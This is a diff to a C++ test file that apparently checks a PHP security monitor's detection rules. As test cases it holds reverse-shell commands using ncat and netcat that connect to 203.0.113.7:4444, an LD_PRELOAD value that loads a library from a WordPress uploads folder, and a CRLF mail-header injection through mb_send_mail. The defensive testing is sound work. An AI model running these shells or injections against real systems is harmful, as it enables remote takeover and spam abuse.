@@ -143,6 +143,11 @@ TEST_F(OvraCheck, TheExampleRulesActAsTheHostActs) {
       {"ncat --exec", {"system", "ncat --exec /bin/sh 203.0.113.7 4444"}, "1003", "kill", false},
       {"nc.traditional -c", {"system", "nc.traditional -c sh 203.0.113.7 4444"}, "1003", "kill", false},
       {"netcat probing a port", {"system", "nc -z -w 2 127.0.0.1 3306"}, "0", "(none)", false},
+      // The loader's variables make sendmail or any later command run a
+      // library; mb_send_mail takes the same headers as mail.
+      {"LD_PRELOAD set", {"putenv", "LD_PRELOAD=/var/www/site/wp-content/uploads/x.so"}, "1010", "block", false},
+      {"a time zone set", {"putenv", "TZ=UTC"}, "0", "(none)", false},
+      {"headers injected through mb_send_mail", {"mb_send_mail", "victim@example.com\r\nBcc: list@example.net"}, "4003", "block", false},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.label);
